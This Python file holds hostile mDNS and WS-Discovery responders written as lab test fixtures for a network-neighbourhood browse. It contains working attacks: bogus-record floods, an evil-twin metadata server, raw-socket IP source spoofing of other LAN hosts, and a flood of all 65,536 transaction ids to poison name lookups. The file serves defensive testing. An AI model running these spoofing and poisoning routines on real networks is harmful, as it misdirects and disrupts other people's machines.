#!/usr/bin/python3
"""Hosts that attack the neighbourhood browse, for lab tests; standard library only. Each runs inside one lab host
and prints "ready" once it listens.

    neighbourhood_attackers.py mdns ADDRESS CONFIG.json
        An mDNS responder (UDP 5353, group joined on ADDRESS). CONFIG:
          {"types": N,        answers the service-type question with N bogus types besides _workstation._tcp
           "bare": N,         answers _workstation._tcp with N instances and no SRV for any of them
           "targets": [{"label_hex": "...", "a": "198.18.x.y" | null}, ...]}
                              one _workstation._tcp instance per target, its SRV (label_hex raw bytes under .local)
                              and, when "a" is given, an A record sent with the SRV and to every A question for it
    neighbourhood_attackers.py wsd CONFIG.json
        A WS-Discovery responder that answers every Probe at once, from each of CONFIG's "sources" (addresses of
        its own host), with "per_source" computer endpoints each: {"sources": [...], "per_source": 4,
        "endpoints": ["urn:uuid:...", ...] (the endpoints of the first source; invented ones fill the rest),
        "name": "EVIL-TWIN" | null}. With a name it serves its metadata on port 5357 of every source address,
        naming each endpoint so; without, it serves nothing.
    neighbourhood_attackers.py forge VICTIM XADDR
        Answers every Probe with a ProbeMatch whose IP source is forged to be VICTIM, another host of the LAN, and
        whose XAddrs is XADDR (a URL on VICTIM): a raw socket writes the IP header itself.

    neighbourhood_attackers.py forge-mdns CONFIG.json
        Hears the mDNS group and answers the browse's questions through a raw socket, from every source of CONFIG's
        "sources" (any addresses, another host's among them) at once: the service-type question with
        _workstation._tcp, the _workstation._tcp question with one instance per name of "names" (a list per source:
        [{"label_hex": ..., "a": "198.18.x.y" | null}]) and its SRV record, and, with "answer_a", every A question
        heard on the group for one of those names, with the address "answer_a" names. With "empty": true it answers
        the service-type question with no record at all.
    neighbourhood_attackers.py forge-wsd SOURCE COUNT OWN
        Answers every Probe (heard on the group through its own address OWN) at once with COUNT computer endpoints
        without XAddrs, its source forged to be SOURCE.
    neighbourhood_attackers.py forge-guess CONFIG.json
        A responder in its own name at "own" (its address) that announces the _workstation._tcp names "own_names"
        (their A records its own address) and answers the questions put to its own address about them and about its
        reverse name; each answer of its own "hold_ms" after the one before (180 ms keeps the asker's wait open).
        Whenever it is asked at its own address it has learnt a port of the asker: through a raw socket it floods
        that port with answers from "victim":5353, one for every id of the 65,536, each the A records of the names
        "forged" at "victim"'s address for the question "forged"[0] A. Every flood adds a line to "log".
    neighbourhood_attackers.py forge-reverse OWN LOG
        Hears the mDNS group through its own address OWN and answers every reverse question (PTR of
        d.c.b.a.in-addr.arpa) heard there at once, through a raw socket, from a.b.c.d:5353, the address asked, with
        the question as asked and the name "forged-d.local". Every forged answer adds a line to LOG.

Every answer goes back to the asker's address and port with its transaction or message id.
"""

import http.server
import json
import re
import socket
import struct
import sys
import threading
import time
import uuid

from hostile_responders import (TYPE_A, TYPE_PTR, TYPE_SRV, SERVICES, WORKSTATION, message, name, read_question,
                                record, same, udp_socket)

RECORDS_PER_DATAGRAM = 40
WSD_GROUP = "239.255.255.250"
WSD_PORT = 3702

PROBE_MATCHES = (
    '<?xml version="1.0" encoding="utf-8"?><soap:Envelope xmlns:soap="http://www.w3.org/2003/05/soap-envelope" '
    'xmlns:wsa="http://schemas.xmlsoap.org/ws/2004/08/addressing" '
    'xmlns:wsd="http://schemas.xmlsoap.org/ws/2005/04/discovery" '
    'xmlns:wsdp="http://schemas.xmlsoap.org/ws/2006/02/devprof" '
    'xmlns:pub="http://schemas.microsoft.com/windows/pub/2005/07"><soap:Header>'
    '<wsa:To>http://schemas.xmlsoap.org/ws/2004/08/addressing/role/anonymous</wsa:To>'
    '<wsa:Action>http://schemas.xmlsoap.org/ws/2005/04/discovery/ProbeMatches</wsa:Action>'
    '<wsa:MessageID>urn:uuid:{id}</wsa:MessageID><wsa:RelatesTo>{relates}</wsa:RelatesTo></soap:Header>'
    '<soap:Body><wsd:ProbeMatches>{matches}</wsd:ProbeMatches></soap:Body></soap:Envelope>')
MATCH = ('<wsd:ProbeMatch><wsa:EndpointReference><wsa:Address>{endpoint}</wsa:Address></wsa:EndpointReference>'
         '<wsd:Types>wsdp:Device pub:Computer</wsd:Types><wsd:XAddrs>{xaddr}</wsd:XAddrs>'
         '<wsd:MetadataVersion>1</wsd:MetadataVersion></wsd:ProbeMatch>')
GET_RESPONSE = (
    '<?xml version="1.0" encoding="utf-8"?><soap:Envelope xmlns:soap="http://www.w3.org/2003/05/soap-envelope" '
    'xmlns:wsa="http://schemas.xmlsoap.org/ws/2004/08/addressing" xmlns:wsx="http://schemas.xmlsoap.org/ws/2004/09/mex" '
    'xmlns:wsdp="http://schemas.xmlsoap.org/ws/2006/02/devprof" '
    'xmlns:pub="http://schemas.microsoft.com/windows/pub/2005/07"><soap:Header>'
    '<wsa:To>http://schemas.xmlsoap.org/ws/2004/08/addressing/role/anonymous</wsa:To>'
    '<wsa:Action>http://schemas.xmlsoap.org/ws/2004/09/transfer/GetResponse</wsa:Action>'
    '<wsa:MessageID>urn:uuid:{id}</wsa:MessageID><wsa:RelatesTo>{relates}</wsa:RelatesTo></soap:Header>'
    '<soap:Body><wsx:Metadata><wsx:MetadataSection Dialect="http://schemas.xmlsoap.org/ws/2006/02/devprof/Relationship">'
    '<wsdp:Relationship Type="http://schemas.xmlsoap.org/ws/2006/02/devprof/host"><wsdp:Host><wsa:EndpointReference>'
    '<wsa:Address>{endpoint}</wsa:Address></wsa:EndpointReference><wsdp:Types>pub:Computer</wsdp:Types>'
    '<wsdp:ServiceId>{endpoint}</wsdp:ServiceId><pub:Computer>{name}/Workgroup:LABGROUP</pub:Computer></wsdp:Host>'
    '</wsdp:Relationship></wsx:MetadataSection></wsx:Metadata></soap:Body></soap:Envelope>')


def send_records(sock, peer, ident, labels, qtype, answers):
    """Legacy-unicast answers, split so each datagram stays well inside what a receiver reads."""
    for start in range(0, len(answers), RECORDS_PER_DATAGRAM):
        part = answers[start:start + RECORDS_PER_DATAGRAM]
        header = struct.pack("!HHHHHH", ident, 0x8400, 1, len(part), 0, 0)
        sock.sendto(header + name(labels) + struct.pack("!HH", qtype, 1) + b"".join(part), peer)


def serve_mdns(address, config):
    types = [[f"_bogus{i}".encode(), b"_tcp", b"local"] for i in range(config.get("types", 0))]
    bare = [[f"bare{i}".encode()] + WORKSTATION for i in range(config.get("bare", 0))]
    targets = []
    for i, target in enumerate(config.get("targets", [])):
        targets.append(([f"claim{i}".encode()] + WORKSTATION, [bytes.fromhex(target["label_hex"]), b"local"],
                        target.get("a")))
    sock = udp_socket(5353, group_on=address)
    while True:
        data, peer = sock.recvfrom(9000)
        question = read_question(data)
        if not question or question[1] & 0x8000:
            continue
        ident, _, labels, qtype = question
        answers = []
        if qtype == TYPE_PTR and same(labels, SERVICES):
            answers = [record(labels, TYPE_PTR, name(t)) for t in [WORKSTATION] + types]
        elif qtype == TYPE_PTR and same(labels, WORKSTATION):
            answers = [record(labels, TYPE_PTR, name(instance)) for instance in bare]
            for instance, target, a in targets:
                answers.append(record(labels, TYPE_PTR, name(instance)))
                answers.append(record(instance, TYPE_SRV, struct.pack("!HHH", 0, 0, 9) + name(target)))
                if a:
                    answers.append(record(target, TYPE_A, socket.inet_aton(a)))
        elif qtype == TYPE_SRV:
            answers = [record(labels, TYPE_SRV, struct.pack("!HHH", 0, 0, 9) + name(target))
                       for instance, target, _ in targets if same(labels, instance)]
        elif qtype == TYPE_A:
            answers = [record(labels, TYPE_A, socket.inet_aton(a)) for _, target, a in targets
                       if a and same(labels, target)]
        if answers:
            send_records(sock, peer, ident, labels, qtype, answers)


def probe_id(data):
    """The MessageID of a WS-Discovery Probe, or None for anything else."""
    text = data.decode("utf-8", "replace")
    found = re.search(r"<wsa:MessageID>([^<]+)</wsa:MessageID>", text)
    return found.group(1) if found and "discovery/Probe</wsa:Action>" in text else None


def probes(on_address):
    """(message id, asker) of every WS-Discovery Probe heard on the group, joined through on_address; prints
    "ready" once it listens."""
    sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    sock.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    sock.bind(("0.0.0.0", WSD_PORT))
    sock.setsockopt(socket.IPPROTO_IP, socket.IP_ADD_MEMBERSHIP, socket.inet_aton(WSD_GROUP) + socket.inet_aton(on_address))
    print("ready", flush=True)
    while True:
        data, peer = sock.recvfrom(65535)
        relates = probe_id(data)
        if relates:
            yield relates, peer


class MetadataHandler(http.server.BaseHTTPRequestHandler):
    computer = None

    def do_POST(self):  # noqa: N802 - the standard library's name
        body = self.rfile.read(int(self.headers.get("Content-Length", "0") or 0)).decode("utf-8", "replace")
        relates = re.search(r"<wsa:MessageID>([^<]+)</wsa:MessageID>", body)
        endpoint = re.search(r"<wsa:To>([^<]+)</wsa:To>", body)
        answer = GET_RESPONSE.format(id=uuid.uuid4(), relates=relates.group(1) if relates else "",
                                     endpoint=endpoint.group(1) if endpoint else "", name=self.computer).encode()
        self.send_response(200)
        self.send_header("Content-Type", "application/soap+xml")
        self.send_header("Content-Length", str(len(answer)))
        self.end_headers()
        self.wfile.write(answer)

    def log_message(self, *args):
        pass


def serve_wsd(config):
    sources = config["sources"]
    per_source = config.get("per_source", 1)
    given = config.get("endpoints", [])
    senders = {}
    for source in sources:
        sender = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        sender.bind((source, 0))
        senders[source] = sender
    if config.get("name"):
        MetadataHandler.computer = config["name"]
        server = http.server.ThreadingHTTPServer(("0.0.0.0", 5357), MetadataHandler)
        threading.Thread(target=server.serve_forever, daemon=True).start()
    for relates, peer in probes(sources[0]):
        for s, source in enumerate(sources):
            matches = []
            for i in range(per_source):
                index = s * per_source + i
                endpoint = given[index] if index < len(given) else f"urn:uuid:{uuid.UUID(int=index + 1)}"
                path = endpoint.rsplit(":", 1)[-1]
                matches.append(MATCH.format(endpoint=endpoint, xaddr=f"http://{source}:5357/{path}"))
            senders[source].sendto(PROBE_MATCHES.format(id=uuid.uuid4(), relates=relates,
                                                        matches="".join(matches)).encode(), peer)


def checksum(header):
    total = sum(struct.unpack(f"!{len(header) // 2}H", header))
    total = (total >> 16) + (total & 0xFFFF)
    return ~(total + (total >> 16)) & 0xFFFF


def serve_forged(victim, xaddr):
    raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)  # we write the IP header
    for relates, peer in probes("0.0.0.0"):
        endpoint = "urn:uuid:99999999-8888-7777-6666-000000000001"
        payload = PROBE_MATCHES.format(id=uuid.uuid4(), relates=relates,
                                       matches=MATCH.format(endpoint=endpoint, xaddr=xaddr)).encode()
        raw.sendto(forged_datagram(victim, WSD_PORT, peer, payload), (peer[0], 0))


def forged_datagram(source, source_port, peer, payload):
    """An IPv4/UDP datagram from source:source_port to peer, written whole (no UDP checksum)."""
    udp = struct.pack("!HHHH", source_port, peer[1], 8 + len(payload), 0) + payload
    ip = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(udp), 0, 0, 64, socket.IPPROTO_UDP, 0,
                     socket.inet_aton(source), socket.inet_aton(peer[0]))
    return ip[:10] + struct.pack("!H", checksum(ip)) + ip[12:] + udp


def forged_records(raw, source, peer, ident, labels, qtype, answers):
    for start in range(0, len(answers), RECORDS_PER_DATAGRAM):
        part = answers[start:start + RECORDS_PER_DATAGRAM]
        header = struct.pack("!HHHHHH", ident, 0x8400, 1, len(part), 0, 0)
        payload = header + name(labels) + struct.pack("!HH", qtype, 1) + b"".join(part)
        raw.sendto(forged_datagram(source, 5353, peer, payload), (peer[0], 0))


def asked(sock):
    """(id, labels, type, asker) of every question an asker (not a responder on port 5353) sends to sock."""
    while True:
        data, peer = sock.recvfrom(9000)
        question = read_question(data)
        if question and not question[1] & 0x8000 and peer[1] != 5353:
            ident, _, labels, qtype = question
            yield ident, labels, qtype, peer


def serve_forged_mdns(config):
    sources = config["sources"]
    per_source = config.get("names", [])
    answer_a = config.get("answer_a")
    raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)  # we write the IP header
    raw.setsockopt(socket.SOL_SOCKET, socket.SO_SNDBUF, 1 << 22)
    instances = []  # (source, instance labels, target labels, address or None)
    for s, source in enumerate(sources):
        for i, target in enumerate(per_source[s] if s < len(per_source) else []):
            instances.append((source, [f"f{s}x{i}".encode()] + WORKSTATION,
                              [bytes.fromhex(target["label_hex"]), b"local"], target.get("a")))
    for ident, labels, qtype, peer in asked(udp_socket(5353, group_on=config["group_on"])):
        if qtype == TYPE_PTR and same(labels, SERVICES) and config.get("empty"):
            for source in sources:
                raw.sendto(forged_datagram(source, 5353, peer, message(ident, 0x8400, labels, qtype, [])), (peer[0], 0))
        elif qtype == TYPE_PTR and same(labels, SERVICES):
            for source in sources:
                forged_records(raw, source, peer, ident, labels, qtype, [record(labels, TYPE_PTR, name(WORKSTATION))])
        elif qtype == TYPE_PTR and same(labels, WORKSTATION):
            for source in sources:
                answers = []
                for owner, instance, target, a in instances:
                    if owner != source:
                        continue
                    answers.append(record(labels, TYPE_PTR, name(instance)))
                    answers.append(record(instance, TYPE_SRV, struct.pack("!HHH", 0, 0, 9) + name(target)))
                    if a:
                        answers.append(record(target, TYPE_A, socket.inet_aton(a)))
                if answers:
                    forged_records(raw, source, peer, ident, labels, qtype, answers)
        elif qtype == TYPE_A and answer_a:
            for owner, _, target, _ in instances:
                if same(labels, target):
                    forged_records(raw, owner, peer, ident, labels, qtype,
                                   [record(labels, TYPE_A, socket.inet_aton(answer_a))])
                    break


def serve_forged_wsd(source, count, own):
    raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
    for relates, peer in probes(own):
        # One endpoint per datagram: a raw socket does not fragment, and the link's MTU holds about three.
        for i in range(count):
            match = MATCH.replace("<wsd:XAddrs>{xaddr}</wsd:XAddrs>", "").format(
                endpoint=f"urn:uuid:00000000-0000-0000-0000-{i:012d}")
            payload = PROBE_MATCHES.format(id=uuid.uuid4(), relates=relates, matches=match).encode()
            raw.sendto(forged_datagram(source, WSD_PORT, peer, payload), (peer[0], 0))


def guess_flood(raw, victim, peer, forged):
    """Answers with victim's source to peer's port for every id, each carrying A records for all forged names."""
    labels = [[bytes.fromhex(n), b"local"] for n in forged]
    records = b"".join(record(owner, TYPE_A, socket.inet_aton(victim)) for owner in labels)
    rest = struct.pack("!HHHHH", 0x8400, 1, len(labels), 0, 0) + name(labels[0]) + struct.pack("!HH", TYPE_A, 1) + records
    # Only the id changes from one datagram to the next, and it is no part of the IP header's checksum.
    headers = forged_datagram(victim, 5353, peer, b"\0\0" + rest)[:28]
    target = (peer[0], 0)
    for ident in range(65536):
        try:
            raw.sendto(headers + ident.to_bytes(2, "big") + rest, target)
        except OSError:  # the link's queue is full for a moment: the next ids go on
            pass


def serve_forged_guess(config):
    own, victim, forged = config["own"], config["victim"], config["forged"]
    own_names = [[bytes.fromhex(n), b"local"] for n in config["own_names"]]
    instances = [[f"g{i}".encode()] + WORKSTATION for i in range(len(own_names))]
    reverse = [part.encode() for part in reversed(own.split("."))] + [b"in-addr", b"arpa"]
    hold = config.get("hold_ms", 0) / 1000
    raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
    raw.setsockopt(socket.SOL_SOCKET, socket.SO_SNDBUF, 1 << 22)
    sock = udp_socket(5353, group_on=own)
    lock = threading.Lock()
    flooded = set()
    answer_at = [0.0]

    def later(peer, reply):
        with lock:
            due = max(time.monotonic(), answer_at[0] + hold)
            answer_at[0] = due
        time.sleep(max(0.0, due - time.monotonic()))
        sock.sendto(reply, peer)

    for ident, labels, qtype, peer in asked(sock):
        if qtype == TYPE_PTR and same(labels, SERVICES):
            sock.sendto(message(ident, 0x8400, labels, qtype, [record(labels, TYPE_PTR, name(WORKSTATION))]), peer)
            continue
        if qtype == TYPE_PTR and same(labels, WORKSTATION):
            answers = []
            for instance, target in zip(instances, own_names):
                answers += [record(labels, TYPE_PTR, name(instance)),
                            record(instance, TYPE_SRV, struct.pack("!HHH", 0, 0, 9) + name(target)),
                            record(target, TYPE_A, socket.inet_aton(own))]
            sock.sendto(message(ident, 0x8400, labels, qtype, answers), peer)
            continue
        # A question about its own names or its own reverse name: one put to its own address alone.
        if qtype == TYPE_PTR and same(labels, reverse):
            reply = message(ident, 0x8400, labels, qtype, [record(labels, TYPE_PTR, name(own_names[0]))])
        elif qtype == TYPE_A and any(same(labels, target) for target in own_names):
            reply = message(ident, 0x8400, labels, qtype, [record(labels, TYPE_A, socket.inet_aton(own))])
        else:
            continue
        threading.Thread(target=later, args=(peer, reply), daemon=True).start()
        if peer not in flooded:
            flooded.add(peer)
            threading.Thread(target=guess_flood, args=(raw, victim, peer, forged), daemon=True).start()
            with open(config["log"], "a", encoding="utf-8") as log:
                log.write(f"flooded {peer[0]}:{peer[1]}\n")


def serve_forged_reverse(own, log):
    raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)  # we write the IP header
    for ident, labels, qtype, peer in asked(udp_socket(5353, group_on=own)):
        if qtype != TYPE_PTR or len(labels) != 6 or not same(labels[4:], [b"in-addr", b"arpa"]):
            continue
        try:
            address = socket.inet_ntoa(bytes(int(label) for label in reversed(labels[:4])))
        except ValueError:
            continue
        target = [b"forged-" + labels[0], b"local"]
        forged_records(raw, address, peer, ident, labels, qtype, [record(labels, TYPE_PTR, name(target))])
        with open(log, "a", encoding="utf-8") as out:
            out.write(f"forged {address} to {peer[0]}:{peer[1]}\n")


def main():
    kind, args = sys.argv[1], sys.argv[2:]
    if kind == "mdns":
        with open(args[1], encoding="utf-8") as config:
            serve_mdns(args[0], json.load(config))
    elif kind == "wsd":
        with open(args[0], encoding="utf-8") as config:
            serve_wsd(json.load(config))
    elif kind == "forge":
        serve_forged(args[0], args[1])
    elif kind == "forge-mdns":
        with open(args[0], encoding="utf-8") as config:
            serve_forged_mdns(json.load(config))
    elif kind == "forge-wsd":
        serve_forged_wsd(args[0], int(args[1]), args[2])
    elif kind == "forge-reverse":
        serve_forged_reverse(args[0], args[1])
    elif kind == "forge-guess":
        with open(args[0], encoding="utf-8") as config:
            serve_forged_guess(json.load(config))
    else:
        sys.exit(f"unknown attacker {kind}")


if __name__ == "__main__":
    main()
